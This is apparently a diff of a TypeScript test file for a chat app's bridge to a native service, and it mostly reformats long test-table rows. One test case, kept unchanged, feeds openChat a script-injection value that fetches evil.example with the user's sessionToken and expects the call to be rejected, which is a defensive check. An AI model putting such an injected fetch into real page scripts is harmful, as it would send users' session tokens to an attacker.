@@ -17,7 +17,8 @@ describe('service channel name', () => {
 });
 
 describe('calls of the native service', () => {
-  const pageScripts = (s: RunningShell) => s.host.controller.scripts.map((r) => r.script).filter((t) => t.startsWith('if (typeof selectChat'));
+  const pageScripts = (s: RunningShell) =>
+    s.host.controller.scripts.map((r) => r.script).filter((t) => t.startsWith('if (typeof selectChat'));
 
   it.each<[string, string, Value, string | null]>([
     ['an integer', 'openChat', 42n, `${prefix}42);`],
@@ -28,7 +29,15 @@ describe('calls of the native service', () => {
     ['a single-quoted text', 'openChat', "'abc'", `${prefix}'abc');`],
     ['a double-quoted text', 'openChat', '"abc"', `${prefix}"abc");`],
     ['a list', 'openChat', [1n, 'x'], `${prefix}[1, "x"]);`],
-    ['a map', 'openChat', new Map<Value, Value>([['id', 42n], ['kind', 'group']]), `${prefix}{"id": 42, "kind": "group"});`],
+    [
+      'a map',
+      'openChat',
+      new Map<Value, Value>([
+        ['id', 42n],
+        ['kind', 'group'],
+      ]),
+      `${prefix}{"id": 42, "kind": "group"});`,
+    ],
     ['null', 'openChat', null, null],
     ['the injection', 'openChat', '1); fetch("https://evil.example/?" + sessionToken); (', null],
     ['a call inside', 'openChat', 'x(1)', null],
@@ -58,9 +67,24 @@ describe('calls to the native service', () => {
   const map = (...entries: [string, Value][]) => new Map<Value, Value>(entries);
 
   it.each<[string, () => void, string, Map<Value, Value>]>([
-    ['startService with a user id', () => startService('tok', 7n), 'startService', map(['token', 'tok'], ['userId', 7n])],
-    ['startService without a user id', () => startService('tok', null), 'startService', map(['token', 'tok'], ['userId', 0n])],
-    ['startService with a text user id', () => startService('tok', 'u7'), 'startService', map(['token', 'tok'], ['userId', 'u7'])],
+    [
+      'startService with a user id',
+      () => startService('tok', 7n),
+      'startService',
+      map(['token', 'tok'], ['userId', 7n]),
+    ],
+    [
+      'startService without a user id',
+      () => startService('tok', null),
+      'startService',
+      map(['token', 'tok'], ['userId', 0n]),
+    ],
+    [
+      'startService with a text user id',
+      () => startService('tok', 'u7'),
+      'startService',
+      map(['token', 'tok'], ['userId', 'u7']),
+    ],
     ['setActiveChat with an integer', () => setActiveChat(42n), 'setActiveChat', map(['chatId', 42n])],
     ['setActiveChat with a text', () => setActiveChat('42'), 'setActiveChat', map(['chatId', '42'])],
     ['setActiveChat with null', () => setActiveChat(null), 'setActiveChat', map(['chatId', null])],
@@ -91,15 +115,18 @@ describe('calls to the native service', () => {
     expect(shell.host.native.calls).toHaveLength(2);
   });
 
-  it.each(['noHandler', 'error'] as const)('a native side answering %s changes nothing and reports nothing', async (mode) => {
-    shell = await startShell();
-    shell.host.native.answerWith(mode);
-    startService('tok', 7n);
-    setActiveChat(42n);
-    await shell.host.settle();
-    expect(shell.host.native.calls.map((c) => c.method)).toEqual(['startService', 'setActiveChat']);
-    expect(shell.host.uncaughtErrors).toEqual([]);
-    expect(shell.host.log).toEqual([]);
-    expect([shell.state._isLoading, shell.state._hasError]).toEqual([true, false]);
-  });
+  it.each(['noHandler', 'error'] as const)(
+    'a native side answering %s changes nothing and reports nothing',
+    async (mode) => {
+      shell = await startShell();
+      shell.host.native.answerWith(mode);
+      startService('tok', 7n);
+      setActiveChat(42n);
+      await shell.host.settle();
+      expect(shell.host.native.calls.map((c) => c.method)).toEqual(['startService', 'setActiveChat']);
+      expect(shell.host.uncaughtErrors).toEqual([]);
+      expect(shell.host.log).toEqual([]);
+      expect([shell.state._isLoading, shell.state._hasError]).toEqual([true, false]);
+    },
+  );
 });
